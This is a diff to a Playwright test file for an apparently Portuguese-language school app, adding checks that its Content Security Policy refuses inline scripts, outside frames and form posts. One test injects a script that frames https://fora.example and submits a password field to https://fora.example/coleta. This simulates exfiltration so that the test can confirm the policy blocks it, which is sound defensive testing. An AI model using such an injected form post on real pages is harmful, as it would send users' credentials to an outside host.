@@ -1,5 +1,6 @@
 import { Page } from '@playwright/test';
-import { LUCAS, addStudent, closeSideMenu, expectAlert, longPress, openSideMenu, sair, topPage, visitEveryFeature } from './support/app';
+import { readFileSync } from 'node:fs';
+import { LUCAS, addStudent, closeSideMenu, expectAlert, longPress, openFromSideMenu, openSideMenu, sair, topPage, visitEveryFeature } from './support/app';
 import { expectAccessible } from './support/axe';
 import { expect, test } from './support/fixtures';
 
@@ -29,6 +30,27 @@ test('the demo server puts the app under a policy that refuses inline scripts', 
   });
   expect(ran).toBe(false);
   await expect.poll(reports).toEqual(['script-src-elem inline']);
+
+  // Nor can a script show an outside page in a frame or post the page's fields anywhere.
+  const outside: string[] = [];
+  await page.route('https://fora.example/**', (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ contentType: 'text/html', body: '<p>fora</p>' });
+  });
+  await page.evaluate(() => {
+    const frame = document.createElement('iframe');
+    frame.src = 'https://fora.example/pagina';
+    document.body.append(frame);
+    const form = Object.assign(document.createElement('form'), { action: 'https://fora.example/coleta', method: 'post' });
+    form.append(Object.assign(document.createElement('input'), { name: 'senha', value: '1234' }));
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(async () => (await reports()).slice(1).sort()).toEqual([
+    'form-action https://fora.example/coleta',
+    'frame-src https://fora.example',
+  ]);
+  expect(outside).toEqual([]);
   await page.close();
 });
 
@@ -37,7 +59,7 @@ test('every screen and overlay runs under the policy with no report', async ({ p
   const reports = await policyReports(page);
   await page.goto('/');
   await expect(topPage(page).getByText('Bem-Vindo!')).toBeVisible();
-  // The first screen, its stylesheet loader included, draws no report at all.
+  // The first screen draws no report at all: the build inlines no script and no handler.
   expect(await reports()).toEqual([]);
   await addStudent(page, LUCAS);
   await expect(page.locator('ion-toast')).toHaveCount(0);
@@ -58,4 +80,26 @@ test('every screen and overlay runs under the policy with no report', async ({ p
 
   // Only refusals of the inline handlers in the school's HTML, which the sanitizer parses.
   expect((await reports()).filter((report) => !report.startsWith('script-src-attr '))).toEqual([]);
+});
+
+test("a school's picture inside a notice loads from its https address", async ({ page }) => {
+  const reports = await policyReports(page);
+  // No outside network here: the school's picture and its notice are answered by the test.
+  const cartaz = 'https://escola.example.com/cartaz.png';
+  await page.route(cartaz, (route) => route.fulfill({ contentType: 'image/png', body: readFileSync('src/assets/icon/icon.png') }));
+  await page.route('**/avisos.php', async (route) => {
+    const response = await route.fetch();
+    const [primeiro, ...resto] = await response.json();
+    const texto = `<p>No sábado!</p><img src="${cartaz}" alt="Cartaz da festa">`;
+    await route.fulfill({ response, json: [{ ...primeiro, aviso_assunto: 'Festa junina', aviso_texto: texto }, ...resto] });
+  });
+  await page.goto('/');
+  await addStudent(page, LUCAS);
+  await openFromSideMenu(page, 'Avisos');
+  await topPage(page).getByRole('heading', { name: 'Festa junina' }).click();
+
+  const picture = page.locator('ion-modal app-rich-text').getByRole('img', { name: 'Cartaz da festa' });
+  await expect(picture).toHaveJSProperty('complete', true);
+  expect(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+  expect(await reports()).toEqual([]);
 });
